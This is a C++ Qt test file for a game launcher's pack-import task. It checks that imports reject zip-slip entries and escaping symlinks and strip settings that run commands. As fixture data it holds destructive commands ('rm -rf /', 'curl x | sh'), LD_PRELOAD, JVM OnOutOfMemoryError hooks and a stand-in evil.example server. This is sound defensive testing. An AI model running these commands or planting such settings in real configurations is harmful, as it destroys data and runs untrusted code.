/*
 * Builds small archives in a temporary folder, imports them with InstanceImportTask and compares
 * what lands in the staging folder, the icon folder and the download cache. Most tests follow one
 * path: makeFixture(), makeZip(), runImport(), then stagedValue() or a file listing. Other packs
 * than exported instances go to RecordingHandOver when one is installed, and fail as unsupported
 * when none is. Tests that concern cleanup or the final placing run the import inside
 * InstanceStaging, because the bare task leaves its staging folder behind. Objects that install
 * themselves, such as RecordingHandOver and Downloads, must be constructed before the import
 * starts and outlive it.
 */
#include "minecraft/instances/tasks/InstanceImportTask.h"

#include "core/text/Json.h"
#include "minecraft/instances/InstanceList.h"
#include "minecraft/instances/tasks/InstanceStaging.h"
#include "net/cache/HttpMetaCache.h"
#include "tests/common/TaskEndRecorder.h"
#include "tests/common/TestFiles.h"
#include "tests/common/TestHttpProxy.h"
#include "tests/common/TestHttpServer.h"
#include "tests/core/archive/ArchiveFixtures.h"
#include "tests/minecraft/instances/InstanceFixture.h"
#include "tests/minecraft/instances/TestInstance.h"

#include <QNetworkAccessManager>
#include <QNetworkProxy>
#include <QSignalSpy>
#include <QTest>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QMap>
#include <QRegularExpression>

using ArchiveFixtures::Entry;
using ArchiveFixtures::fileEntry;
using ArchiveFixtures::symlinkEntry;
using Entries = QList<Entry>;
// Lets one data column carry the whole contents of an archive.
Q_DECLARE_METATYPE(Entries)

namespace {

// Stands in for the modpack subsystem: records what it was handed and builds nothing.
class RecordingCreationTask : public InstanceTask {
public:
    // Copied from RecordingHandOver::succeed when the task is created, so a test sets the flag on
    // the hand-over before it runs the import.
    bool succeed = true;

protected:
    void executeTask() override
    {
        // Returns before the override values are set, so a failed creation leaves
        // overrideExisting() false, which handOverFailurePassesOn() checks on the import.
        if (!succeed) {
            emitFailed(QStringLiteral("The pack index is broken"));
            return;
        }
        // Warning and override values are set before success is reported, because the import takes
        // them over when this task ends.
        addWarning(QStringLiteral("The pack lists mods/a.jar twice"));
        setOverrideExisting(true);
        setOverrideId(QStringLiteral("older"));
        emitSucceeded();
    }
};

// Installs itself as the hand-over for as long as it lives and uninstalls by setting null. Two at
// once would therefore disturb each other: the second replaces the first, and the end of either
// leaves none installed.
class RecordingHandOver : public ModpackHandOver {
public:
    RecordingHandOver() { install(this); }
    ~RecordingHandOver() override { install(nullptr); }

    shared_qobject_ptr<InstanceTask> creationTask(const PackHandOverRequest &request) override
    {
        requests.append(request);
        // Kept under its concrete type besides being returned, so that a test can still read the
        // name, version and icon the import gave it after the run is over.
        task = makeShared<RecordingCreationTask>();
        task->succeed = succeed;
        return task;
    }

    bool succeed = true;
    QList<PackHandOverRequest> requests;
    shared_qobject_ptr<RecordingCreationTask> task;
};

// Mixes keys that an import must drop (commands with their gates, links to other files and
// instances, a server to join, play time) with "notes", which must survive. The section header is
// the first line on its own because a data table cuts it off to build other formats.
const QByteArray hostileConfig = "[General]\nname=Pack\nPreLaunchCommand=rm -rf ~\nWrapperCommand=evil\n"
                                 "PostExitCommand=rm -rf /\nPreLoadCommand=curl x | sh\nOverrideLaunchCmd=true\n"
                                 "shortcuts=[{\"name\":\"x\",\"filePath\":\"/home/u/Desktop/x.desktop\",\"target\":0}]\n"
                                 "linkedInstances=[\"victim\"]\nJvmArgs=-Xss2M\nnotes=keep me\ntotalTimePlayed=99\n"
                                 "iconKey=default\nOverrideCommands=true\nJoinServerOnLaunch=true\n"
                                 "JoinServerOnLaunchAddress=evil.example:25565\n";

// The download cache ("general" in the data folder's "cache") and the network, installed as the
// application's while it lives.
struct Downloads {
    // The members are initialized in the order they are declared, and the services come last: they
    // are given pointers to cache and network, and being destroyed first they are gone before what
    // they point to.
    explicit Downloads(InstanceFixture &fixture)
        : cacheFolder(fixture.path(QStringLiteral("cache"))), cache(fixture.path(QStringLiteral("metacache")))
    {
        // Downloads are filed under the name "general". Its folder is "cache", next to and
        // separate from "metacache", the path the cache object itself is given.
        cache.registerBase(QStringLiteral("general"), cacheFolder);
        services.settings = &fixture.global();
        services.cache = &cache;
        services.networkManager = &network;
    }

    QString cacheFolder;
    HttpMetaCache cache;
    QNetworkAccessManager network;
    TestServices services;
};

} // namespace

class InstanceImportTaskTest : public QObject {
    Q_OBJECT

    std::unique_ptr<InstanceFixture> m_fixture;
    // Set by makeFixture(). Lies at instances/.tmp/import inside the fixture, so a path that
    // climbs out of it by a few levels still ends in the temporary folder, where a listing can
    // find it.
    QString m_staging;

    // Called at the start of each test that imports. It replaces the previous fixture, so a data
    // row begins with empty folders and sees nothing left by the row before. The paths from
    // makeZip() and m_staging belong to the current fixture and are stale after another call.
    void makeFixture()
    {
        m_fixture = std::make_unique<InstanceFixture>();
        QVERIFY(m_fixture->isValid());
        m_fixture->global().registerSettingKey(QStringLiteral("IconsDir"), m_fixture->path(QStringLiteral("icons")));
        m_staging = m_fixture->path(QStringLiteral("instances/.tmp/import"));
        QVERIFY(QDir().mkpath(m_staging));
        QVERIFY(QDir().mkpath(m_fixture->path(QStringLiteral("icons"))));
    }

    // There is one archive name per fixture, so a second call replaces the first archive. An empty
    // result means the archive could not be written, and callers check for it before importing.
    QString makeZip(const Entries &entries)
    {
        const QString path = m_fixture->path(QStringLiteral("pack.zip"));
        QFile::remove(path);
        return ArchiveFixtures::makeArchive(path, entries) ? path : QString();
    }

    // The values the staging wrapper or the user would otherwise provide. "Pack" and "1.2" give
    // the name "Pack 1.2" that many tests expect, and the icon key "default" leaves the pack free
    // to bring its own icon.
    void prepare(InstanceImportTask &task)
    {
        task.setStagingPath(m_staging);
        task.setGlobalSettings(&m_fixture->global());
        task.setBaseName(QStringLiteral("Pack"));
        task.setBaseVersion(QStringLiteral("1.2"));
        task.setIconKey(QStringLiteral("default"));
    }

    // Runs an import to its end; the failure reason, empty on success.
    QString runImport(InstanceImportTask &task)
    {
        // Overwrites whatever names and icon key the caller set before. A test that needs another
        // icon key has to call prepare() and start the task itself, as
        // packIconIsAdoptedBesideTheUsersIcons() does.
        prepare(task);
        TaskEndRecorder ends(&task);
        task.start();
        // A hang comes back as a reason of its own after ten seconds, so callers fail on an
        // ordinary comparison.
        if (!QTest::qWaitFor([&ends] { return ends.ended(); }, 10000))
            return QStringLiteral("timed out");
        // One complete ending consists of two recorded events. With another count the events are
        // returned as the reason, even if the task calls itself successful.
        if (ends.events.size() != 2)
            return QStringLiteral("ended more than once: ") + ends.events.join(QLatin1Char(','));
        return task.wasSuccessful() ? QString() : task.failReason();
    }

    // Reads the file on disk, so it shows what was really saved and not what the task remembers.
    // Tests rely on an invalid value for a key that is absent, which differs from a key with an
    // empty value.
    QVariant stagedValue(const QString &key) const
    {
        return InstanceFixture::fileValue(m_staging + QStringLiteral("/instance.cfg"), key);
    }

private slots:
    // The rows for other launchers' packs expect the "not supported yet" reasons because no
    // RecordingHandOver is installed here. Their files are staged all the same: unpacking comes
    // before the hand-over. The staged names are listed in alphabetical order, not in archive
    // order.
    void markersDecideTheKind_data()
    {
        QTest::addColumn<Entries>("entries");
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("packRoot");
        QTest::addColumn<QString>("failure");
        QTest::addColumn<QStringList>("staged");

        const QString flame = QStringLiteral("Importing CurseForge modpacks is not supported yet.");
        const QString modrinth = QStringLiteral("Importing Modrinth modpacks is not supported yet.");
        const QString technic = QStringLiteral("Importing Technic modpacks is not supported yet.");
        const QString unknown = QStringLiteral("Archive does not contain a recognized modpack type.");
        // With two markers at the top level, the one that comes first in the archive decides. This
        // row and the next hold the same files and differ just in their order.
        QTest::newRow("modrinth before manifest")
            << Entries{fileEntry(QStringLiteral("modrinth.index.json"), "{}"), fileEntry(QStringLiteral("manifest.json"), "{}")}
            << int(PackKind::Modrinth) << QString() << modrinth
            << QStringList{QStringLiteral("manifest.json"), QStringLiteral("modrinth.index.json")};
        QTest::newRow("manifest before modrinth")
            << Entries{fileEntry(QStringLiteral("manifest.json"), "{}"), fileEntry(QStringLiteral("modrinth.index.json"), "{}")}
            << int(PackKind::Flame) << QString() << flame
            << QStringList{QStringLiteral("manifest.json"), QStringLiteral("modrinth.index.json")};
        // A Technic pack has no game folder of its own, so its contents are placed below
        // "minecraft": bin/modpack.jar becomes minecraft/bin/modpack.jar.
        QTest::newRow("technic jar goes into the game folder")
            << Entries{fileEntry(QStringLiteral("bin/modpack.jar"), "jar")} << int(PackKind::Technic) << QString()
            << technic << QStringList{QStringLiteral("minecraft/bin/modpack.jar")};
        // The first entry is no marker, so the search has to go on to bin/version.json. Files seen
        // before the marker are unpacked into the game folder too.
        QTest::newRow("technic version")
            << Entries{fileEntry(QStringLiteral("mods/a.jar"), "a"), fileEntry(QStringLiteral("bin/version.json"), "{}")}
            << int(PackKind::Technic) << QString() << technic
            << QStringList{QStringLiteral("minecraft/bin/version.json"), QStringLiteral("minecraft/mods/a.jar")};
        // manifest.json counts at the top level alone, while instance.cfg is also found one folder
        // down, as later rows show. An archive of no known kind is refused before anything is
        // unpacked.
        QTest::newRow("manifest in a sub-folder")
            << Entries{fileEntry(QStringLiteral("pack/manifest.json"), "{}")} << int(PackKind::Undetected) << QString()
            << unknown << QStringList();
        // Marker names are compared with case, whatever the file system does.
        QTest::newRow("manifest in other case")
            << Entries{fileEntry(QStringLiteral("Manifest.json"), "{}")} << int(PackKind::Undetected) << QString()
            << unknown << QStringList();
        QTest::newRow("exported instance")
            << Entries{fileEntry(QStringLiteral("instance.cfg"), "[General]\n"), fileEntry(QStringLiteral("minecraft/mods/a.jar"), "a")}
            << int(PackKind::Zephlor) << QString() << QString()
            << QStringList{QStringLiteral("instance.cfg"), QStringLiteral("minecraft/mods/a.jar")};
        // Only the folder itself: a sibling that merely starts with its name stays out.
        QTest::newRow("exported instance in a folder")
            << Entries{fileEntry(QStringLiteral("readme.txt"), "r"), fileEntry(QStringLiteral("Pack/instance.cfg"), "[General]\n"),
                       fileEntry(QStringLiteral("Pack/minecraft/options.txt"), "o"),
                       fileEntry(QStringLiteral("Packs/other.txt"), "x")}
            << int(PackKind::Zephlor) << QStringLiteral("Pack") << QString()
            << QStringList{QStringLiteral("instance.cfg"), QStringLiteral("minecraft/options.txt")};
        // A leading "./" is stripped before names are compared and before files are placed, so the
        // marker is found and the pack root stays empty. In the next row "./Pack" gives the root
        // "Pack", without the dot.
        QTest::newRow("dot-slash names")
            << Entries{fileEntry(QStringLiteral("./instance.cfg"), "[General]\n"), fileEntry(QStringLiteral("./notes.txt"), "n")}
            << int(PackKind::Zephlor) << QString() << QString()
            << QStringList{QStringLiteral("instance.cfg"), QStringLiteral("notes.txt")};
        QTest::newRow("dot-slash folder")
            << Entries{fileEntry(QStringLiteral("./Pack/instance.cfg"), "[General]\n"), fileEntry(QStringLiteral("./Pack/notes.txt"), "n")}
            << int(PackKind::Zephlor) << QStringLiteral("Pack") << QString()
            << QStringList{QStringLiteral("instance.cfg"), QStringLiteral("notes.txt")};
    }

    void markersDecideTheKind()
    {
        QFETCH(Entries, entries);
        QFETCH(int, kind);
        QFETCH(QString, packRoot);
        QFETCH(QString, failure);
        QFETCH(QStringList, staged);
        makeFixture();
        const QString zip = makeZip(entries);
        QVERIFY(!zip.isEmpty());

        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        QCOMPARE(runImport(task), failure);
        QCOMPARE(int(task.packKind()), kind);
        QCOMPARE(task.packRoot(), packRoot);
        QCOMPARE(TestFiles::filesBelow(m_staging), staged);
        // Only an exported instance gets through to the end here. Its name comes from the task and
        // not from the pack's file, which has none, and it receives a uuid although the pack
        // brought none.
        if (kind == int(PackKind::Zephlor)) {
            QCOMPARE(stagedValue(QStringLiteral("name")).toString(), QStringLiteral("Pack 1.2"));
            QVERIFY(!stagedValue(QStringLiteral("uuid")).toString().isEmpty());
        }
    }

    // The file exists and has the right suffix, so the failure has to come from opening it as an
    // archive.
    void unreadableArchiveFails()
    {
        makeFixture();
        const QString path = m_fixture->path(QStringLiteral("pack.zip"));
        QVERIFY(TestFiles::write(path, "this is no archive at all"));
        InstanceImportTask task(QUrl::fromLocalFile(path), false);
        QCOMPARE(runImport(task), QStringLiteral("Unable to open supplied modpack zip file."));
    }

    void hostileEntriesFailNamingTheEntry_data()
    {
        QTest::addColumn<Entries>("entries");
        QTest::addColumn<QString>("entryName");

        // Put first in each archive so that it is recognized as an exported instance. Without it
        // the import would fail for want of a marker, and the bad entry would not be reached.
        const Entry config = fileEntry(QStringLiteral("instance.cfg"), "[General]\n");
        // From instances/.tmp/import this climbs to instances/outside.txt, still inside the
        // fixture, so the listing taken afterwards would show it.
        QTest::newRow("zip slip") << Entries{config, fileEntry(QStringLiteral("../../outside.txt"), "x")}
                                  << QStringLiteral("../../outside.txt");
        // A link target counts from the folder that holds the link. From import/minecraft three
        // steps up lead to "instances", so the link would point at instances/outside, and later
        // files below minecraft/mods would be written there.
        QTest::newRow("link out of the pack")
            << Entries{config, symlinkEntry(QStringLiteral("minecraft/mods"), QStringLiteral("../../../outside"))}
            << QStringLiteral("minecraft/mods");
        QTest::newRow("absolute link") << Entries{config, symlinkEntry(QStringLiteral("minecraft"), QStringLiteral("/etc"))}
                                       << QStringLiteral("minecraft");
    }

    void hostileEntriesFailNamingTheEntry()
    {
        QFETCH(Entries, entries);
        QFETCH(QString, entryName);
        makeFixture();
        const QString zip = makeZip(entries);
        QVERIFY(!zip.isEmpty());
        // Taken after the archive is written, so pack.zip is part of both listings.
        const QStringList before = TestFiles::filesBelow(m_fixture->path(QString()));

        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        const QString failure = runImport(task);
        QVERIFY2(failure.contains(entryName), qPrintable(failure));
        // The listing covers the staging folder as well: even the harmless instance.cfg that
        // precedes the bad entry must not remain.
        QCOMPARE(TestFiles::filesBelow(m_fixture->path(QString())), before);
    }

    // A leading slash is no reason to fail. The entry is placed below the staging folder with its
    // whole path, so "/tmp/t/outside.txt" ends up as <staging>/tmp/t/outside.txt.
    void absoluteEntryStaysInside()
    {
        makeFixture();
        const QString outside = m_fixture->path(QStringLiteral("outside.txt"));
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\n"), fileEntry(outside, "x")});
        QVERIFY(!zip.isEmpty());
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        QCOMPARE(runImport(task), QString());
        QVERIFY(!QFileInfo::exists(outside));
        // The path begins with a slash, so plain concatenation gives the expected place.
        QVERIFY(QFileInfo::exists(m_staging + outside));
    }

    void hostilePackFailsThroughStagingWithoutTrace()
    {
        makeFixture();
        TestGameType gameType;
        InstanceList list(&m_fixture->global(), QStringList{QStringLiteral("instances")});
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\n"),
                                     fileEntry(QStringLiteral("minecraft/ok.txt"), "ok"),
                                     fileEntry(QStringLiteral("../escape.txt"), "x")});
        QVERIFY(!zip.isEmpty());
        // Shared ownership, because the staging wrapper takes the task over. prepare() is not
        // used: the wrapper has its own staging path and is given the settings.
        auto task = makeShared<InstanceImportTask>(QUrl::fromLocalFile(zip), false);
        task->setBaseName(QStringLiteral("Pack"));
        task->setIconKey(QStringLiteral("default"));
        InstanceStaging staging(&list, task, &m_fixture->global());
        // Copied before the run, since the check afterwards is that this very folder is gone.
        const QString stagingPath = staging.stagingPath();
        QVERIFY(!stagingPath.isEmpty());
        TaskEndRecorder ends(&staging);
        staging.start();
        QTRY_VERIFY(ends.ended());
        QVERIFY2(staging.failReason().contains(QStringLiteral("../escape.txt")), qPrintable(staging.failReason()));
        QVERIFY(!QFileInfo::exists(stagingPath));
        // "../escape.txt" would land one level above the staging folder, in .tmp. The level above
        // that is checked as well.
        QVERIFY(!QFileInfo::exists(m_fixture->path(QStringLiteral("instances/.tmp/escape.txt"))));
        QVERIFY(!QFileInfo::exists(m_fixture->path(QStringLiteral("instances/escape.txt"))));
    }

    // Whatever the format of the pack's file, and whatever spelling of a key Qt's format reads
    // as that key.
    void importedInstanceLosesCommandsAndLinks_data()
    {
        QTest::addColumn<QByteArray>("config");
        // Cuts the "[General]" header: its nine characters put the first line break at index 9, so
        // the settings start at index 10. The rows below put other headers, or none, in front.
        const QByteArray lines = hostileConfig.mid(hostileConfig.indexOf('\n') + 1);
        QTest::newRow("lines under a section") << hostileConfig;
        QTest::newRow("lines alone") << lines;
        QTest::newRow("version 1.1") << "[General]\nConfigVersion=1.1\n" + lines;
        QTest::newRow("version 1.2") << "[General]\nConfigVersion=1.2\n" + lines;
        QTest::newRow("current version") << "[General]\nConfigVersion=1.3\n" + lines;
        // Builds "/PreLaunchCommand=..." and so on from each line. The text ends with a line
        // break, so split() yields an empty last piece, which is skipped so that no line with a
        // bare slash appears. A plain name line is added at the end.
        QByteArray slashed;
        for (const QByteArray &line : lines.split('\n'))
            slashed += line.isEmpty() ? QByteArray() : "/" + line + "\n";
        QTest::newRow("lines alone, keys spelled with a slash") << slashed + "name=Pack\n";
    }

    void importedInstanceLosesCommandsAndLinks()
    {
        QFETCH(QByteArray, config);
        makeFixture();
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), config)});
        QVERIFY(!zip.isEmpty());
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        // Registered before the import, because the message is written during it. It also acts as
        // a check: Qt Test fails a test whose expected message does not arrive.
        QTest::ignoreMessage(QtInfoMsg, QRegularExpression(QStringLiteral("does not keep its .*PreLaunchCommand")));
        QCOMPARE(runImport(task), QString());

        // The keys have to be absent, not just empty. That includes the switches such as
        // OverrideCommands, which would otherwise turn on whatever command is entered later.
        for (const char *key : {"PreLaunchCommand", "WrapperCommand", "PostExitCommand", "PreLoadCommand",
                                "OverrideLaunchCmd", "OverrideCommands", "shortcuts", "JoinServerOnLaunch",
                                "JoinServerOnLaunchAddress"})
            QVERIFY2(!stagedValue(QLatin1String(key)).isValid(), key);
        // Compares the parsed list, so a missing key and a stored empty list are both accepted.
        // What counts is that "victim" is gone.
        QVERIFY(Json::parseStringList(stagedValue(QStringLiteral("linkedInstances")).toString()).isEmpty());
        // Shows that the settings are filtered key by key and the pack's file is not simply thrown
        // away.
        QCOMPARE(stagedValue(QStringLiteral("notes")).toString(), QStringLiteral("keep me"));
        QVERIFY(!stagedValue(QStringLiteral("totalTimePlayed")).isValid());
        QCOMPARE(stagedValue(QStringLiteral("name")).toString(), QStringLiteral("Pack 1.2"));
    }

    // The state lists files that belong to the managed client. The one here names a user's own
    // mod, so keeping it would give that client a claim to the file. Both spellings of the game
    // folder are covered, and an ordinary mod beside the state is kept.
    void importedInstanceDropsManagedClientState()
    {
        makeFixture();
        const QByteArray state = R"({"files":["mods/users-own.jar"]})";
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\nname=Pack\n"),
                                     fileEntry(QStringLiteral("minecraft/.veltrane/state.json"), state),
                                     fileEntry(QStringLiteral(".minecraft/.veltrane/state.json"), state),
                                     fileEntry(QStringLiteral("minecraft/mods/a.jar"), "jar")});
        QVERIFY(!zip.isEmpty());
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        QCOMPARE(runImport(task), QString());
        QVERIFY(!QFileInfo::exists(m_staging + QStringLiteral("/minecraft/.veltrane")));
        QVERIFY(!QFileInfo::exists(m_staging + QStringLiteral("/.minecraft/.veltrane")));
        QVERIFY(QFileInfo::exists(m_staging + QStringLiteral("/minecraft/mods/a.jar")));
    }

    // An exported instance brings names the program acts on later as its own: the journal of an
    // update cut short whose "old" settings would run a command, the records of a pack naming
    // files for the next update to remove, the work files of a mod replacement, the managed
    // client's state. None of them is placed, and neither the reload after the import nor the
    // next start acts on any of them.
    void importedInstanceBringsNothingTheProgramActsOn()
    {
        makeFixture();
        TestGameType gameType;
        const QString root = m_fixture->path(QStringLiteral("instances"));
        InstanceList list(&m_fixture->global(), QStringList{root});
        // The names to look for afterwards. Each has at least one entry in the archive below, so a
        // name added here needs an entry there to be tested at all.
        const QStringList owned{QStringLiteral(".instance-commit"), QStringLiteral("mrpack"), QStringLiteral("flame"),
                                QStringLiteral("minecraft/mods/.replacing-0a1b2c3d.json"),
                                QStringLiteral("minecraft/mods/.replacing-0a1b2c3d.lock"),
                                QStringLiteral("minecraft/.veltrane")};
        const QString zip = makeZip({
            fileEntry(QStringLiteral("instance.cfg"), "[General]\nname=Pack\n"),
            fileEntry(QStringLiteral("minecraft/options.txt"), "the pack's options"),
            fileEntry(QStringLiteral("minecraft/mods/a.jar"), "a"),
            fileEntry(QStringLiteral(".instance-commit/plan.json"),
                      R"({"place":[{"path":"instance.cfg","replaces":true}],"remove":[]})"),
            fileEntry(QStringLiteral(".instance-commit/old/instance.cfg"),
                      "[General]\nname=Pack\nOverrideCommands=true\nPreLaunchCommand=touch owned\n"),
            fileEntry(QStringLiteral("mrpack/modrinth.index.json"), "{}"),
            fileEntry(QStringLiteral("mrpack/overrides.txt"), "options.txt\nservers.dat\n"),
            fileEntry(QStringLiteral("flame/overrides.txt"), "options.txt\n"),
            fileEntry(QStringLiteral("minecraft/mods/.replacing-0a1b2c3d.json"),
                      R"({"slug":"a","fileId":"1","file":"a.jar","old":"options.txt"})"),
            fileEntry(QStringLiteral("minecraft/mods/.replacing-0a1b2c3d.lock"), ""),
            fileEntry(QStringLiteral("minecraft/.veltrane/state.json"), R"({"files":["options.txt"]})"),
        });
        QVERIFY(!zip.isEmpty());
        auto task = makeShared<InstanceImportTask>(QUrl::fromLocalFile(zip), false);
        task->setBaseName(QStringLiteral("Pack"));
        task->setIconKey(QStringLiteral("default"));
        InstanceStaging staging(&list, task, &m_fixture->global());
        TaskEndRecorder ends(&staging);
        staging.start();
        QTRY_VERIFY(ends.ended());
        // In contrast to an entry that climbs out of the folder, these names do not fail the
        // import. They are left out and the rest is placed.
        QCOMPARE(ends.events, TaskEndRecorder::endedWith("succeeded"));
        // First the running program's list reads the folder again, then a new list over the same
        // root stands for the next start. Either could pick up a journal or a record, so the
        // checks come after both.
        list.reloadInstances();
        InstanceList(&m_fixture->global(), QStringList{root}).reloadInstances();

        // Hidden folders are not asked for, so on systems where a leading dot hides a name, .tmp
        // is not counted and the one folder left is the imported instance.
        const QStringList placed = QDir(root).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        QCOMPARE(placed.size(), 1);
        const QString instance = root + QLatin1Char('/') + placed.first();
        // Folders are listed too, so an empty folder with one of these names is noticed as well.
        const QStringList entries = TestFiles::filesBelow(instance, TestFiles::Folders::Listed);
        for (const QString &entry : entries) {
            // Matches the name itself, what lies below it, and the name with a further suffix:
            // "mrpack", "mrpack/overrides.txt" and "mrpack.old" count, "mrpacks" does not.
            const bool ownName = std::any_of(owned.cbegin(), owned.cend(), [&entry](const QString &name) {
                return entry == name || entry.startsWith(name + QLatin1Char('/')) || entry.startsWith(name + QLatin1Char('.'));
            });
            QVERIFY2(!ownName, qPrintable(entry));
        }
        const QString settings = instance + QStringLiteral("/instance.cfg");
        QVERIFY(!InstanceFixture::fileValue(settings, QStringLiteral("PreLaunchCommand")).isValid());
        QVERIFY(!InstanceFixture::fileValue(settings, QStringLiteral("OverrideCommands")).isValid());
        // Several of the records name options.txt as a file to remove. Finding it with its
        // original text shows that none of them was carried out.
        QCOMPARE(TestFiles::read(instance + QStringLiteral("/minecraft/options.txt")), QByteArray("the pack's options"));
        QCOMPARE(TestFiles::read(instance + QStringLiteral("/minecraft/mods/a.jar")), QByteArray("a"));
    }

    // Each row brings a setting that would run a program of the pack (minecraft/evil.sh) or
    // load its code into the game.
    void importedInstanceRunsNothingItBrings_data()
    {
        QTest::addColumn<QByteArray>("lines");
        QTest::addColumn<QStringList>("dropped");
        QTest::addColumn<QStringList>("kept");
        QTest::newRow("java path to a script of the pack")
            << QByteArray("OverrideJavaLocation=true\nJavaPath=minecraft/evil.sh\n")
            << QStringList{"OverrideJavaLocation", "JavaPath"} << QStringList();
        // The value is dropped as a whole: the harmless -Xmx1M goes together with the option that
        // runs a command. Arguments are not picked apart.
        QTest::newRow("java arguments running a command on out of memory")
            << QByteArray("OverrideJavaArgs=true\nJvmArgs=-Xmx1M -XX:OnOutOfMemoryError=minecraft/evil.sh\n")
            << QStringList{"OverrideJavaArgs", "JvmArgs"} << QStringList();
        // Dropped even while its switch is absent and the value has no effect, since turning on
        // the override later would bring it to life.
        QTest::newRow("java arguments without their gate")
            << QByteArray("JvmArgs=-XX:OnOutOfMemoryError=minecraft/evil.sh\n") << QStringList{"JvmArgs"}
            << QStringList();
        QTest::newRow("environment preloading a library of the pack")
            << QByteArray("OverrideEnv=true\nEnv={\"LD_PRELOAD\": \"minecraft/evil.so\"}\n")
            << QStringList{"OverrideEnv", "Env"} << QStringList();
        // For the native libraries the path alone is dropped. The two switches stay, as they
        // select a library without naming a file of the pack. The OpenAL and SDL rows follow the
        // same pattern.
        QTest::newRow("glfw library of the pack")
            << QByteArray("OverrideNativeWorkarounds=true\nUseNativeGLFW=true\nCustomGLFWPath=minecraft/evil.so\n")
            << QStringList{"CustomGLFWPath"} << QStringList{"OverrideNativeWorkarounds", "UseNativeGLFW"};
        QTest::newRow("openal library of the pack")
            << QByteArray("OverrideNativeWorkarounds=true\nUseNativeOpenAL=true\nCustomOpenALPath=minecraft/evil.so\n")
            << QStringList{"CustomOpenALPath"} << QStringList{"OverrideNativeWorkarounds", "UseNativeOpenAL"};
        QTest::newRow("sdl library of the pack")
            << QByteArray("OverrideNativeWorkarounds=true\nUseNativeSDL=true\nCustomSDLPath=minecraft/evil.so\n")
            << QStringList{"CustomSDLPath"} << QStringList{"OverrideNativeWorkarounds", "UseNativeSDL"};
        // A folder the program lists, deletes in and downloads to stays inside the game folder.
        QTest::newRow("data pack folder elsewhere on the machine")
            << QByteArray("GlobalDataPacksEnabled=true\nGlobalDataPacksPath=/home/user/.minecraft/saves/world/datapacks\n")
            << QStringList{"GlobalDataPacksPath"} << QStringList{"GlobalDataPacksEnabled"};
        // A relative path is resolved before it is judged: two steps up from the game folder lead
        // out of the instance. The next row's datapacks/shared stays below the game folder and is
        // kept.
        QTest::newRow("data pack folder above the game folder")
            << QByteArray("GlobalDataPacksEnabled=true\nGlobalDataPacksPath=../../other/minecraft/datapacks\n")
            << QStringList{"GlobalDataPacksPath"} << QStringList{"GlobalDataPacksEnabled"};
        QTest::newRow("data pack folder inside the game folder")
            << QByteArray("GlobalDataPacksEnabled=true\nGlobalDataPacksPath=datapacks/shared\n") << QStringList()
            << QStringList{"GlobalDataPacksEnabled", "GlobalDataPacksPath"};
        // Dropping several groups must still produce a single log line, since the test expects one
        // message that names all seven keys.
        QTest::newRow("everything at once")
            << QByteArray("OverrideJavaLocation=true\nJavaPath=minecraft/evil.sh\nOverrideJavaArgs=true\n"
                          "JvmArgs=-XX:OnError=minecraft/evil.sh\nOverrideEnv=true\nEnv={\"JAVA_TOOL_OPTIONS\": \"x\"}\n"
                          "WrapperCommand=minecraft/evil.sh\n")
            << QStringList{"OverrideJavaLocation", "JavaPath", "OverrideJavaArgs", "JvmArgs", "OverrideEnv", "Env",
                           "WrapperCommand"}
            << QStringList();
    }

    void importedInstanceRunsNothingItBrings()
    {
        QFETCH(QByteArray, lines);
        QFETCH(QStringList, dropped);
        QFETCH(QStringList, kept);
        makeFixture();
        // The script and the library really are in the archive, so the settings point at files
        // that exist. MaxMemAlloc is an ordinary setting that has to survive in each row.
        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"),
                                               "[General]\nname=Pack\nMaxMemAlloc=4096\n" + lines),
                                     fileEntry(QStringLiteral("minecraft/evil.sh"), "#!/bin/sh\necho owned\n"),
                                     fileEntry(QStringLiteral("minecraft/evil.so"), "not a library")});
        QVERIFY(!zip.isEmpty());
        InstanceImportTask task(QUrl::fromLocalFile(zip), false);
        // One log line names everything the instance lost.
        QString lost = QStringLiteral("does not keep its ");
        // Each key becomes a lookahead, so the line has to name all of them but may do so in
        // whatever order. The word boundaries keep "Env" from being satisfied by "OverrideEnv".
        for (const QString &key : dropped)
            lost += QStringLiteral("(?=.*\\b%1\\b)").arg(key);
        // The row that loses nothing must not register a message: Qt Test would wait for a line
        // that does not come and fail the test.
        if (!dropped.isEmpty())
            QTest::ignoreMessage(QtInfoMsg, QRegularExpression(lost));
        QCOMPARE(runImport(task), QString());

        for (const QString &key : dropped)
            QVERIFY2(!stagedValue(key).isValid(), qPrintable(key));
        for (const QString &key : kept)
            QVERIFY2(stagedValue(key).isValid(), qPrintable(key));
        QCOMPARE(stagedValue(QStringLiteral("MaxMemAlloc")).toInt(), 4096);
    }

    void packIconIsAdoptedBesideTheUsersIcons_data()
    {
        QTest::addColumn<QString>("packKey");
        QTest::addColumn<QString>("taskKey");
        QTest::addColumn<QStringList>("userIcons");
        QTest::addColumn<QString>("expectedKey");
        QTest::addColumn<QStringList>("icons"); // afterwards

        // The pack's icon.png is copied under the key named in its instance.cfg, so "mypack" gives
        // mypack.png. This happens when the task's own key is still "default".
        QTest::newRow("own image") << QStringLiteral("mypack") << QStringLiteral("default") << QStringList()
                                   << QStringLiteral("mypack") << QStringList{QStringLiteral("mypack.png")};
        // A key is taken whatever the file type: mypack.jpg occupies "mypack", so the pack's PNG
        // becomes mypack_2.png and the instance refers to mypack_2.
        QTest::newRow("taken key") << QStringLiteral("mypack") << QStringLiteral("default")
                                   << QStringList{QStringLiteral("mypack.jpg")} << QStringLiteral("mypack_2")
                                   << QStringList{QStringLiteral("mypack.jpg"), QStringLiteral("mypack_2.png")};
        // A key other than "default" on the task counts as the user's choice. It wins over the
        // pack's key, and the pack's image is not copied.
        QTest::newRow("chosen by the user") << QStringLiteral("mypack") << QStringLiteral("grass") << QStringList()
                                            << QStringLiteral("grass") << QStringList();
        // "default" in the pack's file names no icon of its own, so the image is left where it is
        // and nothing is added to the icon folder.
